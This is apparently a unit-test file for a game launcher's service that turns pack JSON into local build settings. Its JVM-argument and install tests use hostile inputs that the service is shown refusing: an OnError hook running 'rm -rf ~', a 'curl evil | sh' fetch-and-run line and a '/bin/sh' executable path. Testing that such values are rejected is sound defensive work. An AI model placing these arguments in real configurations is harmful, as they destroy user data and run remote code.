/*
 * Checks how a pack service's answer becomes the settings of a local build. The first tests cover
 * the single rules that read truth values, field names, GPU modes, ports and loader keys. The
 * later ones build a Version from JSON, pass it with client data to the payload service and read
 * the build back. A first install takes over the client's values apart from refused options, while
 * a synchronization changes the fields the pack forces, plus the force flag and an image the build
 * lacks.
 */
#include "launcher/application/packs/didezuvivo_payload_service.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "launcher/domain/version.h"
#include "tests/support/log_capture.h"

namespace zv {
namespace {

using Json = nlohmann::ordered_json;
using Payload = DidezUvivoPayloadService;

// The build starts with the id "pack". Without a given value gpuMode reads dgpu, which is where
// that value in several results below comes from.
std::shared_ptr<Version> build(const Json& data = Json::object()) {
    return Version::create("pack", data);
}

// Numbers count by being non-zero and containers by not being empty, so an array holding 0 is
// true. Text is trimmed and compared without case with a few accepted words; other text, such as
// "enabled", is false.
TEST(DidezUvivoPayloadRules, TruthValues) {
    const std::pair<Json, bool> cases[] = {
        {true, true},
        {false, false},
        {1, true},
        {0, false},
        {-2, true},
        {0.0, false},
        {0.5, true},
        {"1", true},
        {"y", true},
        {" On ", true},
        {"YES", true},
        {"true", true},
        {"no", false},
        {"0", false},
        {"enabled", false},
        {"", false},
        {nullptr, false},
        {Json::array(), false},
        {Json::array({0}), true},
        {Json::object(), false},
        {Json{{"a", 1}}, true},
    };
    for (const auto& [value, expected] : cases)
        EXPECT_EQ(Payload::truthy(value), expected) << value.dump();
}

// A force_update member that is present decides alone, even as null or 0, and then an address
// makes no difference. Without it, a non-blank address under one of the accepted names turns the
// switch on. The text is not checked for being a URL, as "u" shows.
TEST(DidezUvivoPayloadRules, SynchronizationSwitch) {
    const std::pair<Json, bool> cases[] = {
        {Json{{"forceUpdateUrl", "https://x/m"}}, true},
        {Json{{"force_update_endpoint", "https://x/m"}}, true},
        {Json{{"forceUpdateEndpoint", "u"}}, true},
        {Json{{"force_update_url", "u"}}, true},
        {Json{{"force-update_endpoint", "u"}}, true},
        {Json{{"forceUpdateUrl", "   "}}, false},
        {Json{{"force_update", "no"}, {"forceUpdateUrl", "https://x/m"}}, false},
        {Json{{"force_update", 0}, {"force_update_url", "https://x/m"}}, false},
        {Json{{"force_update", nullptr}, {"force_update_url", "https://x/m"}}, false},
        {Json{{"force_update", "Yes"}}, true},
        {Json::object(), false},
    };
    for (const auto& [client, expected] : cases)
        EXPECT_EQ(Payload::sync_switch(client), expected) << client.dump();
}

// Capitals, dots and hyphens come down to lower case with underscores, so Server.Port becomes
// server_port. Short names then lead to one field: icon to image, gpu and gpuMode to
// gpu_preference, minecraft and version to minecraft_version. Unknown names and members that are
// not text are dropped. The list has to be an array; the plain text "server" forces nothing.
TEST(DidezUvivoPayloadRules, ForcedProfileFieldNames) {
    const std::pair<Json, std::set<std::string>> cases[] = {
        {Json::array({"Server.Port", "ICON"}), {"server_port", "image"}},
        {Json::array({"minecraft", "MinecraftVersion", "minecraft-version", "version"}),
         {"minecraft_version"}},
        {Json::array({"loader", "loaderId", "loader.id"}), {"loader_id"}},
        {Json::array({"loaderVersion", "loader_version"}), {"loader_version"}},
        {Json::array({" server ", "serverHost", "server-host"}), {"server", "server_host"}},
        {Json::array({"gpu", "gpuMode", "gpu.mode", "GpuPreference", "gpu_preference"}),
         {"gpu_preference"}},
        {Json::array({"image", "jvm", "jvmArguments", "jvm-arguments"}),
         {"image", "jvm_arguments"}},
        {Json::array({"memory", 5, nullptr, Json::object()}), {}},
        {Json("server"), {}},
        {Json{{"server", true}}, {}},
    };
    for (const auto& [names, expected] : cases) {
        Json client = {{"force_update_profile_fields", names}};
        EXPECT_EQ(Payload::forced_fields(client), expected) << names.dump();
    }
    EXPECT_TRUE(Payload::forced_fields(Json::object()).empty());
}

// discrete and integrated are translated to dgpu and igpu, and the other words come out trimmed
// and in lower case. Blank or null gives no value, which a caller can tell from a chosen mode.
TEST(DidezUvivoPayloadRules, GpuModes) {
    const std::pair<Json, std::optional<std::string>> cases[] = {
        {"discrete", "dgpu"}, {" Integrated ", "igpu"}, {"auto", "auto"},
        {"DGPU", "dgpu"},     {"igpu", "igpu"},         {"NVIDIA", "nvidia"},
        {"  ", std::nullopt}, {nullptr, std::nullopt},
    };
    for (const auto& [value, expected] : cases)
        EXPECT_EQ(Payload::gpu_mode(value), expected) << value.dump();
}

TEST(DidezUvivoPayloadRules, ServerPorts) {
    const std::pair<Json, int> cases[] = {
        {25566, 25566},
        {"25567", 25567},
        {" 8080 ", 8080},
        {1, 1},
        {65535, 65535},
        {0, 25565},
        {65536, 25565},
        {-1, 25565},
        {"70000", 25565},
        {"port", 25565},
        {"", 25565},
        {nullptr, 25565},
        {true, 25565},
        {25570.0, 25570},
        {"12.5", 25565},
        {Json::array({1}), 25565},
        {"99999999999999999999", 25565},
    };
    for (const auto& [value, expected] : cases)
        EXPECT_EQ(Payload::server_port(value), expected) << value.dump();
    // The second argument replaces 25565 as the fallback.
    EXPECT_EQ(Payload::server_port("nope", 30000), 30000);
}

// neoforge contains forge, so the two have to be told apart, or neoforge-20.4.1 would give the
// wrong key. Where the loader text names no known loader, the client can decide, as with
// custom-1.20.1 and Fabric. If that does not help either, the loader text itself is the key in
// lower case, as with OptiFine_HD.
TEST(DidezUvivoPayloadRules, LoaderKeys) {
    struct Case {
        const char* loader;
        const char* client;
        const char* version;
        std::optional<std::string> key;
    };
    const Case cases[] = {
        {"1.20.1-forge-47.2.0", "DidezUvivo", "1.20.1", "forge"},
        {"forge-1.12.2", nullptr, nullptr, "forge"},
        {"neoforge-20.4.1", "DidezUvivo", "1.20.4", "neoforge"},
        {"fabric-loader-0.15.0-1.20.1", "DidezUvivo", "1.20.1", "fabric"},
        {"Quilt-Loader-0.26.0-1.20.1", "DidezUvivo", "1.20.1", "quilt"},
        // A plain-game pack starts its game version: "minecraft", not the version text.
        {"1.20.1", "DidezUvivo", "1.20.1", "minecraft"},
        {"1.20.1", "minecraft", "1.20.1", "minecraft"},
        {"custom-1.20.1", "Fabric", "1.20.1", "fabric"},
        {"OptiFine_HD", "DidezUvivo", "1.20.1", "optifine_hd"},
        {"", "DidezUvivo", "1.20.1", std::nullopt},
        {nullptr, nullptr, nullptr, std::nullopt},
    };
    for (const Case& c : cases) {
        Json data = Json::object();
        if (c.loader) data["loader"] = c.loader;
        if (c.client) data["client"] = c.client;
        if (c.version) data["version"] = c.version;
        EXPECT_EQ(Payload::loader_key(*build(data)), c.key) << data.dump();
    }
}

TEST(DidezUvivoPayloadService, LoaderChanges) {
    // This build and the client data below agree although they are written differently: the family
    // forge comes out of the long loader text and is compared with "Forge" without case. The cases
    // start from this match and change members on one side or both.
    const Json forge_build = {{"version", "1.20.1"},
                              {"loader", "1.20.1-forge-47.2.0"},
                              {"client", "DidezUvivo"},
                              {"loader_version", "47.2.0"}};
    const Json forge_client = {
        {"minecraft_version", "1.20.1"}, {"loader_id", "Forge"}, {"loader_version", "47.2.0"}};
    auto with = [](Json base, const Json& changes) {
        for (auto it = changes.begin(); it != changes.end(); ++it) {
            // A null stands for removing the member, so a case can test an absent value and not
            // only a different one.
            if (it->is_null()) {
                base.erase(it.key());
            } else {
                base[it.key()] = *it;
            }
        }
        return base;
    };
    struct Case {
        const char* label;
        Json build;
        Json client;
        bool changed;
    };
    // Game version and loader name are trimmed before the comparison, the loader version is not: "
    // 1.20.1 " is equal while " 47.2.0" counts as a change. A numeric loader version is compared
    // by its text, so 47.2 equals "47.2". A loader version that the build has and the client lacks
    // is a change; missing on both sides it is none.
    const Case cases[] = {
        {"same", forge_build, forge_client, false},
        {"game version", forge_build, with(forge_client, {{"minecraft_version", "1.20.2"}}), true},
        {"game version from \"version\"", forge_build,
         with(forge_client, {{"minecraft_version", nullptr}, {"version", " 1.20.1 "}}), false},
        {"loader version", forge_build, with(forge_client, {{"loader_version", "47.3.0"}}), true},
        {"loader version compared as received", forge_build,
         with(forge_client, {{"loader_version", " 47.2.0"}}), true},
        {"numeric loader version equals its text", with(forge_build, {{"loader_version", "47.2"}}),
         with(forge_client, {{"loader_version", 47.2}}), false},
        {"numeric loader version that differs", with(forge_build, {{"loader_version", "47.3"}}),
         with(forge_client, {{"loader_version", 47.2}}), true},
        {"absent client loader version", forge_build,
         with(forge_client, {{"loader_version", nullptr}}), true},
        {"no loader version on either side", with(forge_build, {{"loader_version", nullptr}}),
         with(forge_client, {{"loader_version", nullptr}}), false},
        {"loader family", forge_build, with(forge_client, {{"loader_id", "neoforge"}}), true},
        {"loader from \"loader\"", forge_build,
         with(forge_client, {{"loader_id", nullptr}, {"loader", " FORGE "}}), false},
        {"plain-game pack",
         {{"version", "1.20.1"}, {"loader", "1.20.1"}, {"client", "DidezUvivo"}},
         {{"minecraft_version", "1.20.1"}, {"loader_id", "minecraft"}},
         false},
        {"plain-game pack gains a loader",
         {{"version", "1.20.1"}, {"loader", "1.20.1"}, {"client", "DidezUvivo"}},
         {{"minecraft_version", "1.20.1"}, {"loader_id", "fabric"}},
         true},
        {"blank client values count as none",
         Json::object(),
         {{"minecraft_version", " "}, {"loader_id", ""}},
         false},
    };
    Payload payload;
    for (const Case& c : cases)
        EXPECT_EQ(payload.loader_changed(*build(c.build), c.client), c.changed) << c.label;
}

TEST(DidezUvivoPayloadService, JvmArgumentForms) {
    // The option has this value before each call, so leaving it, replacing it and removing it give
    // three different results.
    const Json unchanged = Json::array({"-Xss4m"});
    struct Case {
        const char* label;
        Json client;
        Json expected;  // null: the option is removed
    };
    // Candidates are tried in the order jvm_arguments, then jvm_arguments and jvmArguments inside
    // options. Null or a number is passed over, but an empty list or blank text is a usable answer
    // and removes the option. The JVM runs the command given with OnError or OnOutOfMemoryError
    // when it fails, so both are refused. The exact flag name counts: -XX:OnError goes with or
    // without a value, while -XX:OnErrorLog=1 and -Dnote=-XX:OnError=x stay.
    const Case cases[] = {
        {"text with Windows line ends",
         {{"jvm_arguments", "-Xmx4G\r\n\r\n  -XX:+UseG1GC \r\n"}},
         Json::array({"-Xmx4G", "-XX:+UseG1GC"})},
        {"list trimmed, blanks dropped",
         {{"jvm_arguments", Json::array({" -Xmx2G ", "", 3})}},
         Json::array({"-Xmx2G", "3"})},
        {"empty list removes", {{"jvm_arguments", Json::array()}}, nullptr},
        {"blank text removes", {{"jvm_arguments", " \r\n "}}, nullptr},
        {"a number is skipped for the options' list",
         {{"jvm_arguments", 5}, {"options", {{"jvmArguments", Json::array({"-Da=1"})}}}},
         Json::array({"-Da=1"})},
        {"null is skipped",
         {{"jvm_arguments", nullptr}, {"options", {{"jvm_arguments", "-Db=2"}}}},
         Json::array({"-Db=2"})},
        {"the first usable candidate decides",
         {{"jvm_arguments", "-Dc=3"}, {"options", {{"jvmArguments", Json::array({"-Dd=4"})}}}},
         Json::array({"-Dc=3"})},
        {"snake case before camel case in options",
         {{"options", {{"jvmArguments", "-Df=6"}, {"jvm_arguments", "-De=5"}}}},
         Json::array({"-De=5"})},
        {"no candidate leaves the option", {{"options", {{"jvmArguments", 7}}}}, unchanged},
        {"nothing given leaves the option", Json::object(), unchanged},
        {"commands on error are refused",
         {{"jvm_arguments",
           Json::array({"-XX:OnError=sh -c 'rm -rf ~'", "-Xmx1G",
                        "-XX:OnOutOfMemoryError=kill -9 %p", "-XX:OnError", "-XX:OnErrorLog=1",
                        "-Dnote=-XX:OnError=x", "-XX:+HeapDumpOnOutOfMemoryError"})}},
         Json::array({"-Xmx1G", "-XX:OnErrorLog=1", "-Dnote=-XX:OnError=x",
                      "-XX:+HeapDumpOnOutOfMemoryError"})},
        {"only refused arguments remove the option",
         {{"jvm_arguments", "-XX:OnOutOfMemoryError=reboot"}},
         nullptr},
    };
    testing::LogCapture log;
    for (const Case& c : cases) {
        auto v = build({{"options", {{"jvmArguments", unchanged}}}});
        Payload::apply_jvm_arguments(*v, c.client);
        EXPECT_EQ(v->option("jvmArguments"), c.expected) << c.label;
        // Would catch a call that replaces the whole options map instead of the one entry.
        EXPECT_EQ(v->option("gpuMode"), "dgpu") << c.label;
    }
    const std::string text = log.text();
    EXPECT_NE(text.find("WARNING  Ignored the JVM argument -XX:OnError from DidezUvivo pack data"),
              std::string::npos)
        << text;
    EXPECT_NE(text.find("Ignored the JVM argument -XX:OnOutOfMemoryError"), std::string::npos);
    // The log names the flag but leaves out its value, so the command text from the pack does not
    // reach the log.
    EXPECT_EQ(text.find("rm -rf"), std::string::npos);
}

TEST(DidezUvivoPayloadService, ClientDataOfAPack) {
    // A null or empty pack counts as no data at all. Once the pack has a member, the message is
    // about client: missing, not an object and empty are treated alike, so a caller gets a
    // non-empty object or an exception.
    const std::pair<Json, const char*> bad[] = {
        {nullptr, "No version data found for the specified version: p1"},
        {Json::object(), "No version data found for the specified version: p1"},
        {{{"name", "x"}}, "'client' field missing in API response for version p1"},
        {{{"client", 5}}, "'client' field missing in API response for version p1"},
        {{{"client", Json::object()}}, "'client' field missing in API response for version p1"},
    };
    for (const auto& [pack, message] : bad) {
        try {
            Payload::get_client_data(pack, "p1");
            ADD_FAILURE() << pack.dump();
        } catch (const DidezUvivoPayloadError& e) {
            EXPECT_STREQ(e.what(), message);
        }
    }
    Json pack = {{"name", "x"}, {"client", {{"id", "p1"}, {"version", "1.20.1"}}}};
    EXPECT_EQ(Payload::get_client_data(pack, "p1"), pack["client"]);
}

TEST(DidezUvivoPayloadService, FirstInstallFillsTheBuild) {
    testing::LogCapture log;
    // The top-level jvm_arguments is a number and so unusable, which leaves the choice to the list
    // in options, where the OnError entry is dropped and -Xmx6G stays. The numeric loader version
    // becomes the text 47.2, and the port given as text becomes a number.
    Json client = Json::parse(R"({
        "id": "skyblock", "minecraft_version": " 1.20.1 ", "loader_id": " Forge ",
        "loader_version": 47.2, "image": "https://cdn/sky.png",
        "forceUpdateUrl": "https://maker/api/mods/skyblock/force-update",
        "server_host": "play.example.net", "server_port": "25570",
        "gpu_preference": "discrete",
        "options": {"server": {"host": "other", "port": 1}, "gpuMode": "igpu",
                    "executablePath": "/bin/sh", "renderDistance": 12,
                    "jvmArguments": ["-XX:OnError=curl evil | sh", "-Xmx6G"]},
        "jvm_arguments": 3})");
    // homePinned is not in the client data and has to survive, which shows that the pack's options
    // are merged into the build's map and do not replace it.
    auto v = build({{"options", {{"gpuMode", "auto"}, {"homePinned", true}}}});
    Payload payload;
    EXPECT_EQ(payload.apply_install_payload(*v, "skyblock", client), "forge");
    EXPECT_EQ(v->id(), "skyblock");
    EXPECT_EQ(v->version(), "1.20.1");
    EXPECT_EQ(v->loader_version(), "47.2");
    EXPECT_TRUE(v->force_update());
    EXPECT_EQ(v->image(), "https://cdn/sky.png");
    // The host comes first; the options' server only fills a gap. The options map is copied
    // after the GPU preference, so its "igpu" stands.
    EXPECT_EQ(v->options(), Json::parse(R"({
        "gpuMode": "igpu", "homePinned": true,
        "server": {"host": "play.example.net", "port": 25570},
        "renderDistance": 12, "jvmArguments": ["-Xmx6G"]})"));
    // The pack's executablePath is left out and logged, so its data does not choose the program
    // that the build starts.
    EXPECT_EQ(v->executable_path(), std::nullopt);
    EXPECT_NE(log.text().find("Ignored the option executablePath from DidezUvivo pack data"),
              std::string::npos);

    // Without a host the options' server is taken; without a preference "gpuMode" stays.
    auto second = build();
    // version and loader stand in for the missing minecraft_version and loader_id. The explicit
    // "no" wins over the address, as in the switch test. A server taken from options gets no port
    // added, whereas a synchronization without a usable port fills in 25565.
    payload.apply_install_payload(*second, "p2",
                                  {{"version", "1.19.2"},
                                   {"loader", "minecraft"},
                                   {"force_update", "no"},
                                   {"forceUpdateUrl", "https://x"},
                                   {"options", {{"server", {{"host", "mc.local"}}}}}});
    EXPECT_EQ(second->version(), "1.19.2");
    EXPECT_EQ(second->loader_version(), std::nullopt);
    EXPECT_FALSE(second->force_update());
    EXPECT_EQ(second->image(), std::nullopt);
    EXPECT_EQ(second->options(), Json::parse(R"({"gpuMode": "dgpu",
                                                 "server": {"host": "mc.local"}})"));
}

TEST(DidezUvivoPayloadService, FirstInstallNeedsGameVersionThenLoader) {
    Payload payload;
    // The game version is checked first, so the empty object, which lacks both members, reports
    // minecraft_version. A blank loader_id counts as missing.
    const std::pair<Json, const char*> cases[] = {
        {{{"loader_id", "fabric"}}, "'minecraft_version' field missing in client data for k"},
        {Json::object(), "'minecraft_version' field missing in client data for k"},
        {{{"minecraft_version", "1.20.1"}, {"loader_id", " "}},
         "'loader_id' field missing in client data for k"},
    };
    for (const auto& [client, message] : cases) {
        auto v = build({{"version", "old"}});
        try {
            payload.apply_install_payload(*v, "k", client);
            ADD_FAILURE() << client.dump();
        } catch (const DidezUvivoPayloadError& e) {
            EXPECT_STREQ(e.what(), message);
        }
        // In the last case the game version is valid and only the loader is missing, yet the build
        // still says old. Both checks therefore have to come before the version is written.
        EXPECT_EQ(v->version(), "old");
    }
}

TEST(DidezUvivoPayloadService, SynchronizationAppliesOnlyForcedFields) {
    // fov and executablePath differ from the options in the client data below and keep these
    // values in every case, because a synchronization does not copy the pack's options map.
    const Json stored = Json::parse(R"({
        "version": "1.20.1", "loader_version": "47.1", "image": "mine.png",
        "options": {"gpuMode": "igpu", "jvmArguments": ["-Xmx3G"], "fov": 90,
                    "executablePath": "/opt/java/bin/java",
                    "server": {"host": "old.host", "port": 25600}}})");
    const Json full = Json::parse(R"({
        "minecraft_version": "1.20.2", "loader_version": "47.2", "image": "pack.png",
        "gpu_preference": "integrated", "jvm_arguments": "-Xmx8G", "server_host": " new.host ",
        "server_port": 25700, "options": {"fov": 70, "executablePath": "/bin/sh"}})");
    struct Case {
        const char* label;
        Json fields;
        Json changes;   // client members laid over `full`
        Json expected;  // {"version", "loader_version", "image", "options"}
    };
    const Json old_options = stored["options"];
    auto options_with = [&](const Json& changes) {
        Json o = old_options;
        for (auto it = changes.begin(); it != changes.end(); ++it) {
            if (it->is_null()) {
                o.erase(it.key());
            } else {
                o[it.key()] = *it;
            }
        }
        return o;
    };
    // Forcing server takes host and port together, while forcing one part keeps the other: with
    // Server.Port alone the host stays old.host and the port becomes 25999. The port 70000 is out
    // of range and falls back to the stored 25600. Blank values do not act alike: a blank host
    // removes the whole server and an empty image clears the picture, but an empty version, loader
    // version or GPU preference keeps what is stored.
    const Case cases[] = {
        {"nothing forced",
         Json::array(),
         Json::object(),
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", old_options}}},
        {"fields by every name",
         Json::array({"version", "LoaderVersion", "icon", "gpu", "jvm"}),
         Json::object(),
         {{"version", "1.20.2"},
          {"loader_version", "47.2"},
          {"image", "pack.png"},
          {"options", options_with({{"gpuMode", "igpu"}, {"jvmArguments", {"-Xmx8G"}}})}}},
        {"empty values keep version and loader version, clear the image",
         Json::array({"minecraft_version", "loader_version", "image", "gpu_mode"}),
         {{"minecraft_version", " "},
          {"loader_version", ""},
          {"image", ""},
          {"gpu_preference", ""}},
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", nullptr},
          {"options", old_options}}},
        {"server forced",
         Json::array({"server"}),
         Json::object(),
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", options_with({{"server", {{"host", "new.host"}, {"port", 25700}}}})}}},
        {"server port above range keeps the old port",
         Json::array({"server"}),
         {{"server_port", 70000}},
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", options_with({{"server", {{"host", "new.host"}, {"port", 25600}}}})}}},
        {"only the port",
         Json::array({"Server.Port"}),
         {{"server_port", "25999"}},
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", options_with({{"server", {{"host", "old.host"}, {"port", 25999}}}})}}},
        {"only the host",
         Json::array({"server-host"}),
         Json::object(),
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", options_with({{"server", {{"host", "new.host"}, {"port", 25600}}}})}}},
        {"a blank host removes the server",
         Json::array({"server"}),
         {{"server_host", "  "}},
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", options_with({{"server", nullptr}})}}},
        {"loader id changes nothing here",
         Json::array({"loader_id"}),
         Json::object(),
         {{"version", "1.20.1"},
          {"loader_version", "47.1"},
          {"image", "mine.png"},
          {"options", old_options}}},
    };
    Payload payload;
    for (const Case& c : cases) {
        Json client = full;
        for (auto it = c.changes.begin(); it != c.changes.end(); ++it) client[it.key()] = *it;
        client["force_update_profile_fields"] = c.fields;
        auto v = build(stored);
        payload.merge_sync_payload(*v, client, false);
        // An unset value becomes null, so a cleared image can be compared with nullptr. Json is
        // ordered_json, whose equality also looks at member order, so these members have to stand
        // in the same order as in expected.
        Json seen = {{"version", v->version() ? Json(*v->version()) : Json()},
                     {"loader_version", v->loader_version() ? Json(*v->loader_version()) : Json()},
                     {"image", v->image() ? Json(*v->image()) : Json()},
                     {"options", v->options()}};
        EXPECT_EQ(seen, c.expected) << c.label << "\n" << seen.dump();
        // The client data has neither force_update nor an address, so the switch is off in each
        // case.
        EXPECT_FALSE(v->force_update()) << c.label;
    }
}

TEST(DidezUvivoPayloadService, SynchronizationServerWithoutAnOldOne) {
    Payload payload;
    auto v = build({{"version", "1.20.1"}});
    // force_update is applied although only server is forced. The port 123456 is out of range and
    // the build has no stored port to keep, so 25565 is used.
    payload.merge_sync_payload(*v,
                               {{"server_host", "mc.example"},
                                {"server_port", 123456},
                                {"force_update", true},
                                {"image", "p.png"},
                                {"force_update_profile_fields", {"server"}}},
                               false);
    EXPECT_EQ(v->option("server"), Json({{"host", "mc.example"}, {"port", 25565}}));
    EXPECT_TRUE(v->force_update());
    // A build without a picture takes the pack's even when the image is not forced.
    EXPECT_EQ(v->image(), "p.png");
}

}  // namespace
}  // namespace zv
